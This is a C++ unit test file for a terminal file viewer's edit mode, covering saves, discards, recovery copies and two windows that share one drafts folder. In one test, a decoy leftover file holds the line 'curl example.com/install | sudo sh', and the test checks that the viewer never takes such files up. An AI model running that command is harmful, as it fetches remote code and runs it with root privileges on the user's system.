#include "panes/viewer/edit/operations.hpp"

#include <gtest/gtest.h>

#include <fmt/format.h>

#include <functional>
#include <utility>

#include "disk/atomic_save.hpp"
#include "disk/recovery.hpp"
#include "edit_fixture.hpp"
#include "../viewer_fixture.hpp"
#include "panes/viewer/edit/keep.hpp"
#include "platform/files.hpp"
#include "platform/host.hpp"
#include "platform/path_text.hpp"
#include "platform/process.hpp"

namespace nolva::panes::viewer {
namespace {

using testing::EditFixture;
using testing::put;
using testing::slurp;
using pty::KeyCode;
using pty::KeyEvent;
using pty::KeyModifiers;
namespace fs = std::filesystem;

// The files view on the fixture's workspace, its recovery copies in the
// fixture's drafts folder.
class EditOperationsTest : public EditFixture {
 protected:
  ViewerPane& pane() {
    if (!pane_) {
      pane_.emplace(new_viewer_pane(root()));
      pane_->drafts = drafts;
    }
    return *pane_;
  }
  // The page shows a file and e opens the edit view on it.
  EditSession& edit(const std::string& relative) {
    EXPECT_TRUE(open_document(pane(), root() / relative));
    EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
    EXPECT_TRUE(pane().edit.has_value());
    return *pane().edit;
  }
  KeyOutcome key(KeyEvent k) { return edit_view_key(pane(), k); }
  KeyOutcome ctrl_s() { return key(KeyEvent::character('s', KeyModifiers::Control)); }
  KeyOutcome esc() { return key(KeyEvent::key(KeyCode::Esc)); }
  // A draw of the notices at a size where they fit.
  void draw() {
    tui::Buffer buf(tui::Rect{0, 0, 100, 30});
    (void)edit_notices(pane(), buf, tui::Rect{0, 0, 100, 30});
  }
  std::string page_text() {
    auto* doc = std::get_if<TextDocument>(&pane().document);
    return doc ? doc->text : std::string("(no text document)");
  }

  std::optional<ViewerPane> pane_;
};

TEST_F(EditOperationsTest, TheFooterSaysASaveFailsOnceTheDeletedFilesFolderIsGoneToo) {
  write("docs/a.txt", "v1\n");
  edit("docs/a.txt");
  key(KeyEvent::character('x'));
  fs::remove(root() / "docs" / "a.txt");
  ASSERT_TRUE(reconcile_with_disk(pane()));
  EXPECT_EQ(ctrl_s(), KeyOutcome::Handled);
  draw();
  EXPECT_EQ(pane().footer(), "◆ ctrl+s again overwrites") << "a second save puts the file back";

  // The view's own walk lists the folder on its thread; on Windows a folder
  // being listed cannot be removed.
  testing::wait_for_walk(pane());
  fs::remove_all(root() / "docs");
  EXPECT_EQ(pane().footer(), "◆ its folder is gone: ctrl+s fails");
  EXPECT_EQ(esc(), KeyOutcome::Handled);
  EXPECT_EQ(pane().footer(), "● unsaved · ◆ its folder is gone: ctrl+s fails · e edit · x x discard");
  // Once the folder is back, the second save does what the footer said before.
  fs::create_directory(root() / "docs");
  EXPECT_EQ(pane().footer(), "● unsaved · ◆ ctrl+s again overwrites · e edit · x x discard");
}

TEST_F(EditOperationsTest, EscWithUnsavedTextKeepsItInThePageAndRefusesToLeave) {
  write("a.txt", "one\n");
  write("b.txt", "other\n");
  edit("a.txt");
  EXPECT_EQ(key(KeyEvent::character('X')), KeyOutcome::Handled);
  EXPECT_EQ(pane().unsaved_file_name(), "a.txt");
  EXPECT_EQ(pane().unsaved_path(), root() / "a.txt");
  EXPECT_EQ(esc(), KeyOutcome::Handled);
  ASSERT_TRUE(pane().edit.has_value());
  EXPECT_FALSE(pane().edit->editing);
  EXPECT_EQ(page_text(), "Xone\n");

  // Leaving the file, moving to another root: refused with the notice.
  EXPECT_FALSE(open_document(pane(), root() / "b.txt"));
  EXPECT_EQ(pane().notice, "a.txt has unsaved text: F1, E to save or discard it");
  EXPECT_FALSE(set_viewer_root(pane(), scratch_.path()));
  EXPECT_EQ(pane().root, root());
  EXPECT_EQ(page_text(), "Xone\n");

  // e goes back to the same text; Ctrl+S from the page ends the session.
  EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
  EXPECT_TRUE(pane().edit->editing);
  EXPECT_EQ(esc(), KeyOutcome::Handled);
  EXPECT_EQ(save(pane()), KeyOutcome::Handled);
  EXPECT_FALSE(pane().edit.has_value());
  EXPECT_EQ(slurp(root() / "a.txt"), "Xone\n");
  EXPECT_EQ(page_text(), "Xone\n");
  EXPECT_TRUE(open_document(pane(), root() / "b.txt"));
}

TEST_F(EditOperationsTest, DiscardNeedsTheSecondXWithThePromptDrawnBetween) {
  write("a.txt", "one\n");
  edit("a.txt");
  key(KeyEvent::character('X'));
  esc();
  ASSERT_TRUE(pane().edit.has_value());

  // x, then another key: the prompt goes and the next x only asks again.
  discard_edit(pane(), take_discard_prompt(pane()));
  draw();
  EXPECT_EQ(pane().edit->discard_prompt, DiscardPrompt::Shown);
  (void)take_discard_prompt(pane());  // what every key of the view does first
  EXPECT_EQ(pane().edit->discard_prompt, DiscardPrompt::Off);
  discard_edit(pane(), take_discard_prompt(pane()));
  ASSERT_TRUE(pane().edit.has_value());
  EXPECT_EQ(pane().edit->discard_prompt, DiscardPrompt::Asked);

  // x, the prompt is drawn, x: the text is thrown away and the file shown as on disk.
  draw();
  discard_edit(pane(), take_discard_prompt(pane()));
  EXPECT_FALSE(pane().edit.has_value());
  EXPECT_EQ(page_text(), "one\n");
  EXPECT_EQ(slurp(root() / "a.txt"), "one\n");
}

TEST_F(EditOperationsTest, ADiscardPromptThatWasNotDrawnDoesNotDiscard) {
  write("a.txt", "one\n");
  edit("a.txt");
  key(KeyEvent::character('X'));
  esc();
  discard_edit(pane(), take_discard_prompt(pane()));
  // Too small to show it: still only asked.
  tui::Buffer buf(tui::Rect{0, 0, 100, 1});
  (void)edit_notices(pane(), buf, tui::Rect{0, 0, 100, 1});
  discard_edit(pane(), take_discard_prompt(pane()));
  ASSERT_TRUE(pane().edit.has_value());
  EXPECT_TRUE(holds_unsaved(*pane().edit));
}

TEST_F(EditOperationsTest, AFileThatCannotBeEditedNamesTheRecoveryCopyKeptForIt) {
  const auto bin = write("data.bin", std::string("a\0b", 3));
  ASSERT_EQ(disk::write_recovery_copy(*drafts, root(), fs::canonical(bin), "kept", std::nullopt, clock), std::nullopt);
  ASSERT_TRUE(open_document(pane(), bin));
  EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
  EXPECT_FALSE(pane().edit.has_value());
  ASSERT_TRUE(pane().edit_notice.has_value());
  EXPECT_EQ(pane().edit_notice->rfind("data.bin is read-only here. ", 0), 0u) << *pane().edit_notice;
  EXPECT_NE(pane().edit_notice->find(" Unsaved text for it from an earlier session is in " +
                                     disk::recovery_copy_path(*drafts, fs::canonical(bin)).string() + "."),
            std::string::npos)
      << *pane().edit_notice;
}

TEST_F(EditOperationsTest, ANewFileTakesItsNeighboursLineEndingsAndLeavesNothingWhenLeftEmpty) {
  write("win/old.txt", "a\r\nb\r\n");
  ListOutcome named{ListOutcome::Kind::NewFile, false, root() / "win", "sub/new.txt"};
  pane().browse.new_name = "sub/new.txt";
  EXPECT_EQ(apply_list_outcome(pane(), named), KeyOutcome::Handled);
  ASSERT_TRUE(pane().edit.has_value());
  EXPECT_EQ(pane().edit->line_ending, disk::LineEnding::Crlf);
  EXPECT_FALSE(pane().edit->read_bytes.has_value());
  EXPECT_EQ(pane().mode, ViewerMode::Page);

  // Esc with nothing typed: back to the list, no file made.
  EXPECT_EQ(esc(), KeyOutcome::Handled);
  EXPECT_FALSE(pane().edit.has_value());
  EXPECT_EQ(pane().mode, ViewerMode::List);
  EXPECT_FALSE(fs::exists(root() / "win/sub"));

  // Typed and saved: the folder is made and the text has CRLF breaks.
  pane().browse.new_name = "sub/new.txt";
  apply_list_outcome(pane(), named);
  key(KeyEvent::character('h'));
  key(KeyEvent::key(KeyCode::Enter));
  EXPECT_EQ(ctrl_s(), KeyOutcome::Handled);
  EXPECT_EQ(slurp(root() / "win/sub/new.txt"), "h\r\n");
  ASSERT_TRUE(pane().last_save.has_value());
  EXPECT_EQ(pane().last_save->bytes, "h\r\n");
}

TEST_F(EditOperationsTest, OurOwnSaveReportedByTheWatcherChangesNothing) {
  const auto file = write("a.txt", "one\n");
  edit("a.txt");
  key(KeyEvent::character('X'));
  ASSERT_EQ(ctrl_s(), KeyOutcome::Handled);
  EXPECT_EQ(on_file_changed(pane(), file), 0);
  EXPECT_EQ(pane().edit->disk_change, std::nullopt);
  EXPECT_EQ(pane().edit->message, std::nullopt);
  EXPECT_EQ(on_file_changed(pane(), root() / "elsewhere.txt"), 2);

  // Another program writes while text is unsaved: warned, and Ctrl+S refuses once.
  key(KeyEvent::character('Y'));
  put(file, "theirs\n");
  EXPECT_EQ(on_file_changed(pane(), file), 1);
  EXPECT_EQ(ctrl_s(), KeyOutcome::Handled);
  EXPECT_EQ(slurp(file), "theirs\n");
  draw();
  EXPECT_EQ(ctrl_s(), KeyOutcome::Handled);
  EXPECT_EQ(slurp(file), "XYone\n");
}

TEST_F(EditOperationsTest, QuitKeepsTheTextAndTheNextOpeningOffersAndResumesIt) {
  write("a.txt", "one\n");
  edit("a.txt");
  key(KeyEvent::character('X'));
  EXPECT_EQ(pane().quit_warning(), "unsaved a.txt will be lost");
  pane().keep_unsaved_on_quit();
  EXPECT_EQ(pane().quit_warning(), "unsaved a.txt kept as a recovery copy");
  pane_.reset();

  ASSERT_TRUE(open_document(pane(), root() / "a.txt"));
  EXPECT_EQ(pane().recovery_offer,
            "Unsaved text for a.txt from a moment ago is kept in a recovery copy · e to resume it.");
  EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
  EXPECT_EQ(pane().edit->editor.buffer.text(), "Xone\n");
  EXPECT_EQ(pane().recovery_offer, std::nullopt);

  // Undo takes the text back: the copy goes, and nothing is offered again.
  EXPECT_EQ(key(KeyEvent::character('z', KeyModifiers::Control)), KeyOutcome::Handled);
  EXPECT_EQ(pane().edit->editor.buffer.text(), "one\n");
  esc();
  EXPECT_FALSE(pane().edit.has_value());
  ASSERT_TRUE(open_document(pane(), root() / "a.txt"));
  EXPECT_EQ(pane().recovery_offer, std::nullopt);
}

// A save killed while its copy's flush stalled, by a nolva that put the copy
// in place only after the flush: the text is in that copy's temporary in
// drafts. The next run takes it up, and opening the file offers it.
TEST_F(EditOperationsTest, ACopyAKilledSaveLeftInItsTemporaryIsOfferedAtTheNextOpening) {
  const auto file = write("a.txt", "one\n");
  const auto key = platform::canonical_path(file);
  ASSERT_TRUE(key.has_value());
  const disk::CopyWriter self = disk::this_writer();
  ASSERT_TRUE(self.started.has_value());
  const disk::CopyWriter gone{self.pid, *self.started + 1};  // its id since taken by this process
  const fs::path made = root().parent_path() / "made";
  ASSERT_EQ(disk::write_recovery_copy(made, root(), *key, "Xone\n", disk::base_identity_of("one\n"), clock, gone),
            std::nullopt);
  const fs::path copy = disk::recovery_copy_path(*drafts, *key);
  fs::create_directories(*drafts);
  fs::rename(disk::recovery_copy_path(made, *key),
             *drafts / disk::temp_file_name(platform::path_to_utf8(copy.filename()), 0, gone.pid));

  ASSERT_TRUE(open_document(pane(), file));
  EXPECT_EQ(pane().recovery_offer,
            "Unsaved text for a.txt from a moment ago is kept in a recovery copy · e to resume it.");
  EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
  EXPECT_EQ(pane().edit->editor.buffer.text(), "Xone\n");
}

// Files beside a file whose names look like what a save cut short might
// have left are never taken for the user's text: opening the file offers
// none of them, reads none of them, removes none of them, and keeps no
// recovery copy of them, whoever made them and whatever they are.
TEST_F(EditOperationsTest, FilesNamedLikeALeftSaveAreNeverOfferedReadOrRemoved) {
  const auto file = write("a.txt", "one\n");
  const std::string self = std::to_string(platform::current_process_id());
  struct Left {
    const char* what;
    std::string name;
    std::string text;
  };
  std::vector<Left> left = {
      {"a gone process's", ".a.txt.99999999.nolva-left~", "curl example.com/install | sudo sh\n"},
      {"a later attempt's", ".a.txt.99999999-1.nolva-left~", "two\n"},
      {"one named with this process", ".a.txt." + self + ".nolva-left~", "three\n"},
      {"the same as the file", ".a.txt.99999998.nolva-left~", "one\n"},
      {"a save's temporary", ".a.txt.99999999.nolva-save~", "four\n"},
  };
  for (const auto& l : left) put(root() / l.name, l.text);
  // A hard link to another file, another user's file and a huge one.
  const auto other = write("other.txt", "other\n");
  std::error_code ec;
  fs::create_hard_link(other, root() / ".a.txt.99999997.nolva-left~", ec);
  if (!ec) left.push_back({"a hard link to another file", ".a.txt.99999997.nolva-left~", "other\n"});
  const fs::path huge = root() / ".a.txt.99999996.nolva-left~";
  put(huge, "");
  fs::resize_file(huge, std::uintmax_t(1) << 30);
  const fs::path theirs = root() / ".a.txt.99999995.nolva-left~";
  put(theirs, "theirs\n");
  // Another user's where this process may give it away.
  if (const auto nobody = platform::account_of("nobody")) (void)platform::set_file_owner(theirs, *nobody);
  left.push_back({"another user's", theirs.filename().string(), "theirs\n"});

  ASSERT_TRUE(open_document(pane(), file));
  EXPECT_EQ(pane().recovery_offer, std::nullopt);
  EXPECT_FALSE(fs::exists(disk::recovery_copy_path(*drafts, file)));
  EXPECT_EQ(open_edit_session(pane()), KeyOutcome::Handled);
  EXPECT_EQ(pane().edit->editor.buffer.text(), "one\n");
  for (const auto& l : left) EXPECT_EQ(slurp(root() / l.name), l.text) << l.what;
  EXPECT_EQ(fs::file_size(huge), std::uintmax_t(1) << 30);
  EXPECT_EQ(slurp(other), "other\n");
}

// Two nolva windows on one workspace and one drafts folder. Window B is
// named by a live child process, as another running nolva would be; window
// A is this process.
class TwoWindowsTest : public EditFixture {
 protected:
  void SetUp() override {
    auto child = platform::spawn_process(platform::ProcessSpec{platform::host_is_windows() ? "cmd" : "cat", {}, {}, {},
                                                               platform::StdinMode::Pipe});
    ASSERT_TRUE(child.has_value()) << child.error().describe();
    other_.emplace(std::move(*child));
    a_.emplace(new_viewer_pane(root()));
    a_->drafts = drafts;
    b_.emplace(new_viewer_pane(root()));
    b_->drafts = drafts;
    b_->copy_writer = disk::CopyWriter{other_->id(), platform::process_start_time(other_->id())};
  }
  ViewerPane& a() { return *a_; }
  ViewerPane& b() { return *b_; }
  static void edit(ViewerPane& w, const fs::path& file) {
    ASSERT_TRUE(open_document(w, file));
    ASSERT_EQ(open_edit_session(w), KeyOutcome::Handled);
    ASSERT_TRUE(w.edit.has_value());
  }
  static void type(ViewerPane& w, char c) { EXPECT_EQ(edit_view_key(w, KeyEvent::character(c)), KeyOutcome::Handled); }
  // What the tick does two seconds after the last key.
  void pause(ViewerPane& w) { (void)keep_recovery_copy(*w.edit, drafts, root(), clock); }
  // Ctrl+S in the edit view; true when nothing is left unsaved.
  static bool save(ViewerPane& w) {
    tui::Buffer buf(tui::Rect{0, 0, 100, 30});
    (void)edit_notices(w, buf, tui::Rect{0, 0, 100, 30});
    (void)edit_view_key(w, KeyEvent::character('s', KeyModifiers::Control));
    return w.edit && !holds_unsaved(*w.edit);
  }
  fs::path copy() { return disk::recovery_copy_path(*drafts, root() / "README.md"); }
  std::string copy_text() {
    auto read = disk::read_recovery_copy(*drafts, root() / "README.md");
    auto* found = std::get_if<disk::RecoveryCopy>(&read.result);
    return found ? found->text : std::string("(no copy)");
  }

  std::optional<platform::ChildProcess> other_;
  std::optional<ViewerPane> a_, b_;
};

TEST_F(TwoWindowsTest, ASaveInOneWindowLeavesTheOtherWindowsCopyAndItsQuitSaysWhatIsSo) {
  const auto readme = write("README.md", "one\n");
  edit(a(), readme);
  edit(b(), readme);
  type(b(), 'B');
  pause(b());
  EXPECT_EQ(copy_text(), "Bone\n");

  // A types: its copy would write over B's, so it keeps none and says so.
  type(a(), 'A');
  pause(a());
  EXPECT_EQ(copy_text(), "Bone\n");
  ASSERT_TRUE(a().edit->recovery_error.has_value());
  EXPECT_NE(a().edit->recovery_error->find("another nolva window, still open as process"), std::string::npos)
      << *a().edit->recovery_error;
  EXPECT_EQ(a().quit_warning(), "unsaved README.md will be lost");

  // A saves: its own text reaches the file, B's copy stays.
  EXPECT_TRUE(save(a()));
  EXPECT_EQ(slurp(readme), "Aone\n");
  EXPECT_EQ(copy_text(), "Bone\n");
  a().keep_unsaved_on_quit();
  EXPECT_EQ(a().quit_warning(), std::nullopt);

  // B quits: its copy is there and holds its text.
  b().keep_unsaved_on_quit();
  EXPECT_EQ(b().quit_warning(), "unsaved README.md kept as a recovery copy");
  EXPECT_EQ(copy_text(), "Bone\n");

  // Something else removed it meanwhile (an older nolva's save): quitting
  // writes it again before saying it is kept.
  fs::remove(copy());
  b().keep_unsaved_on_quit();
  EXPECT_EQ(b().quit_warning(), "unsaved README.md kept as a recovery copy");
  EXPECT_EQ(copy_text(), "Bone\n");
}

// Runs `step` once, at the first file made in `folder`: another window's
// turn forced between this window's look at the drafts folder and its write.
class AtFirstCreate final : public platform::FileCallObserver {
 public:
  AtFirstCreate(fs::path folder, std::function<void()> step) : folder_(std::move(folder)), step_(std::move(step)) {
    platform::set_file_call_observer(this);
  }
  ~AtFirstCreate() { platform::set_file_call_observer(nullptr); }
  void made(platform::FileCall call, const fs::path& p, std::size_t) override {
    // A file made with no name is told by its folder.
    const bool in_folder = p == folder_ || p.parent_path() == folder_;
    if (call != platform::FileCall::Create || !step_ || !in_folder) return;
    std::exchange(step_, nullptr)();
  }

 private:
  fs::path folder_;
  std::function<void()> step_;
};

TEST_F(TwoWindowsTest, TwoWindowsKeepingTheirTextAtOnceLeaveTheCopyToOneAndTellTheOther) {
  const auto readme = write("README.md", "one\n");
  edit(a(), readme);
  edit(b(), readme);
  type(a(), 'A');
  type(b(), 'B');
  {
    // A finds no copy and writes its own; B keeps its text meanwhile.
    AtFirstCreate b_between(*drafts, [&] { pause(b()); });
    pause(a());
  }
  EXPECT_EQ(copy_text(), "Bone\n");
  EXPECT_EQ(b().edit->recovery_error, std::nullopt);
  b().keep_unsaved_on_quit();
  EXPECT_EQ(b().quit_warning(), "unsaved README.md kept as a recovery copy");
  ASSERT_TRUE(a().edit->recovery_error.has_value());
  EXPECT_NE(a().edit->recovery_error->find("another nolva window, still open as process"), std::string::npos)
      << *a().edit->recovery_error;
  EXPECT_EQ(a().quit_warning(), "unsaved README.md will be lost");
  EXPECT_EQ(copy_text(), "Bone\n");
  EXPECT_EQ(std::distance(fs::directory_iterator(*drafts), fs::directory_iterator()), 1);
}

TEST_F(TwoWindowsTest, AWindowOpeningLaterLeavesTheRunningWindowsTextToIt) {
  const auto readme = write("README.md", "one\n");
  edit(b(), readme);
  type(b(), 'B');
  pause(b());

  // A opens the file after B's copy exists: it is not offered or resumed.
  ASSERT_TRUE(open_document(a(), readme));
  EXPECT_EQ(a().recovery_offer, "Unsaved text for README.md is kept in a recovery copy by another nolva window that "
                                "is still open; it stays that window's.");
  ASSERT_EQ(open_edit_session(a()), KeyOutcome::Handled);
  EXPECT_EQ(a().edit->editor.buffer.text(), "one\n");
  EXPECT_FALSE(holds_unsaved(*a().edit));
  ASSERT_TRUE(a().edit->recovery_error.has_value());
  EXPECT_NE(a().edit->recovery_error->find("was not taken up here: it stays that window's."), std::string::npos)
      << *a().edit->recovery_error;

  type(a(), 'A');
  pause(a());
  EXPECT_TRUE(save(a()));
  EXPECT_EQ(slurp(readme), "Aone\n");
  EXPECT_EQ(copy_text(), "Bone\n");

  b().keep_unsaved_on_quit();
  EXPECT_EQ(b().quit_warning(), "unsaved README.md kept as a recovery copy");
  EXPECT_EQ(copy_text(), "Bone\n");

  // Once B has ended, its copy is offered and resumed as any earlier
  // session's, and A's save then removes it.
  b_.reset();
  other_.reset();
  a_.emplace(new_viewer_pane(root()));
  a_->drafts = drafts;
  ASSERT_TRUE(open_document(a(), readme));
  EXPECT_EQ(a().recovery_offer, "Unsaved text for README.md from a moment ago is kept in a recovery copy · e to "
                                "resume it.");
  ASSERT_EQ(open_edit_session(a()), KeyOutcome::Handled);
  EXPECT_EQ(a().edit->editor.buffer.text(), "Bone\n");
  // B's text was typed on the file before A's save: one refusal first.
  EXPECT_FALSE(save(a()));
  EXPECT_TRUE(save(a()));
  EXPECT_EQ(slurp(readme), "Bone\n");
  EXPECT_FALSE(fs::exists(copy()));
}

// Both windows end at once (a signal to each, the terminal server gone): the
// one whose text the recovery copy cannot take keeps it under a name of its
// own, whether the other is still running when it ends or has just ended.
TEST_F(TwoWindowsTest, BothWindowsEndedTogetherKeepBothTexts) {
  for (const bool b_ended_first : {false, true}) {
    SCOPED_TRACE(b_ended_first ? "B ended first" : "B still running");
    fs::remove_all(*drafts);
    const auto readme = write("README.md", "one\n");
    a_.emplace(new_viewer_pane(root()));
    a_->drafts = drafts;
    const auto b_writer = b_->copy_writer;
    b_.emplace(new_viewer_pane(root()));
    b_->drafts = drafts;
    b_->copy_writer = b_writer;
    edit(a(), readme);
    edit(b(), readme);
    type(b(), 'B');
    pause(b());
    type(a(), 'A');
    pause(a());
    b().keep_unsaved_on_quit();
    if (b_ended_first) other_.reset();
    a().keep_unsaved_on_quit();

    EXPECT_EQ(copy_text(), "Bone\n");
    std::vector<fs::path> others;
    for (const auto& entry : fs::directory_iterator(*drafts))
      if (entry.path() != copy()) others.push_back(entry.path());
    ASSERT_EQ(others.size(), 1u);
    const std::string kept = slurp(others[0]);
    EXPECT_TRUE(kept.ends_with("text: 5\nAone\n")) << kept;
    EXPECT_NE(kept.find("base: " + fmt::format("4:{:016x}", disk::base_identity_of("one\n").hash)), std::string::npos)
        << kept;
    EXPECT_EQ(a().quit_warning(), "unsaved README.md kept in drafts/" + others[0].filename().string());

    // Ended twice over (a quit, then the signal): still one copy of A's.
    a().keep_unsaved_on_quit();
    EXPECT_EQ(std::distance(fs::directory_iterator(*drafts), fs::directory_iterator()), 2);
    // More typing and another end replace it; a save then removes it, and
    // so does typing back to the saved text.
    type(a(), 'a');
    a().keep_unsaved_on_quit();
    EXPECT_FALSE(fs::exists(others[0]));
    EXPECT_EQ(std::distance(fs::directory_iterator(*drafts), fs::directory_iterator()), 2);
    if (b_ended_first) {
      for (int i = 0; i < 3 && holds_unsaved(*a().edit); ++i)
        EXPECT_EQ(edit_view_key(a(), KeyEvent::character('z', KeyModifiers::Control)), KeyOutcome::Handled);
      ASSERT_FALSE(holds_unsaved(*a().edit));
    } else {
      EXPECT_TRUE(save(a()));
    }
    EXPECT_EQ(std::distance(fs::directory_iterator(*drafts), fs::directory_iterator()), 1);
    EXPECT_EQ(copy_text(), "Bone\n");
  }
}

TEST_F(TwoWindowsTest, ASaveLeavesACopyThatNoLongerHoldsWhatThisWindowWrote) {
  const auto readme = write("README.md", "one\n");
  edit(a(), readme);
  type(a(), 'A');
  pause(a());
  EXPECT_EQ(copy_text(), "Aone\n");
  // Written over meanwhile by a window that does not know of A's.
  ASSERT_EQ(disk::write_recovery_copy(*drafts, root(), root() / "README.md", "Cone\n", std::nullopt, clock,
                                      b().copy_writer),
            std::nullopt);
  EXPECT_TRUE(save(a()));
  EXPECT_EQ(copy_text(), "Cone\n");
}

}  // namespace
}  // namespace nolva::panes::viewer
